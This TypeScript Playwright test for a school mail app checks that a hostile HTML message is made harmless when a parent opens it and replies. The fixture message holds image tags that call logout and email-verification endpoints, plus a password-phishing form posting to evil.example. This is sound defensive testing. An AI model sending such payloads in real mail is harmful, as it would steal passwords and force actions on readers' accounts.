// A hostile mail body: images that would call the app's own server as the reader, and a form
// that asks for her password. She opens it and replies to it, and nothing of it acts.
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import type { Page } from 'playwright-core';
import { expectAccessible, useBrowser } from './harness';
import { NOA, signedInParent, signedInStudent } from './student-pages';

const SUBJECT = 'הזמנה לטיול';
/** One transparent pixel. */
const PIXEL =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';

/** The student writes to her parents, with a picture of her own attachment among the traps. */
async function sendHostileMail(page: Page): Promise<void> {
  const sent = await page.evaluate(
    async ({ subject, pixel, child }) => {
      const headers = {
        'Content-Type': 'application/json',
        'X-Csrf-Token': localStorage.getItem('X-Csrf-Token') ?? '',
      };
      const draft = await (
        await fetch('/api/mail/conversations/draft', {
          method: 'PUT',
          headers,
          body: JSON.stringify({ subject, body: '' }),
        })
      ).json();
      const form = new FormData();
      const bytes = Uint8Array.from(atob(pixel), (c) => c.charCodeAt(0));
      form.append('fileUpload', new File([bytes], 'מפה.png', { type: 'image/png' }));
      const [file] = await (
        await fetch(`/api/mail/messages/${draft.messageId}/files`, {
          method: 'POST',
          headers: { 'X-Csrf-Token': headers['X-Csrf-Token'] },
          body: form,
        })
      ).json();
      const own = `${location.origin}/api/mail/messages/${draft.messageId}/files/${file.fileId}/download/${encodeURIComponent('מפה.png')}`;
      const body =
        '<p>מצורפת מפת המסלול</p>' +
        `<img src="${own}" alt="מפה">` +
        '<img src="/api/logout" alt="">' +
        [1, 2, 3, 4, 5].map((i) => `<img src="/api/user/verify/email/00000${i}">`).join('') +
        '<form action="https://evil.example/collect"><p>לאישור יש להזין סיסמה</p>' +
        '<input type="password" name="pw"><button>אישור</button></form>';
      const parents = {
        displayName: 'הורי התלמיד',
        value: child,
        valueType: 'User',
        targetType: 'Contacts',
        isGroup: true,
      };
      const answer = await fetch(`/api/mail/messages/${draft.messageId}`, {
        method: 'POST',
        headers,
        body: JSON.stringify({ ...draft, body, recipients: [parents], files: [file] }),
      });
      return answer.status;
    },
    { subject: SUBJECT, pixel: PIXEL, child: NOA },
  );
  assert.equal(sent, 200);
}

describe('a hostile mail body', () => {
  const suite = useBrowser();

  it('shows only its own picture, calls nothing as the reader and quotes no form', async () => {
    await sendHostileMail(await signedInStudent(suite));

    const page = await signedInParent(suite);
    const called: string[] = [];
    page.on('request', (request) => {
      if (/\/api\/(logout|user\/verify)/.test(request.url())) called.push(request.url());
    });
    await page.goto(suite.url('/main/mailbox/folder/inbox'));
    await page
      .locator('tvrn-mailbox-folder li[data-conversation]')
      .filter({ hasText: SUBJECT })
      .locator('.tvrn-mailbox-row-main')
      .click();
    const body = page.locator('tvrn-mailbox-message .tvrn-mail-message-body').last();
    await body.getByText('מצורפת מפת המסלול').waitFor();
    const picture = body.locator('img');
    await page.waitForFunction(
      (img) => (img as HTMLImageElement).complete && (img as HTMLImageElement).naturalWidth > 0,
      await picture.elementHandle(),
    );
    assert.equal(await picture.count(), 1);
    assert.equal(await body.locator('form, input, button').count(), 0);
    await body.getByText('לאישור יש להזין סיסמה').waitFor();
    await expectAccessible(page);

    // the reply quotes the text, never the form or the traps
    await page.locator('tvrn-mailbox-message').last().locator('[data-action="reply"]').click();
    const quote = page
      .locator('tvrn-mailbox-message')
      .last()
      .frameLocator('tvrn-mailbox-compose iframe')
      .locator('blockquote');
    await quote.getByText('לאישור יש להזין סיסמה').waitFor();
    assert.equal(await quote.locator('form, input, button').count(), 0);
    assert.equal(
      await quote
        .locator('img')
        .evaluateAll((images) =>
          images.filter((img) => /\/api\/(logout|user)/.test((img as HTMLImageElement).src)),
        )
        .then((found) => found.length),
      0,
    );

    assert.deepEqual(called, []);
    const active = await page.evaluate(async () => (await fetch('/api/session/isActive')).status);
    assert.equal(active, 200);
  });
});
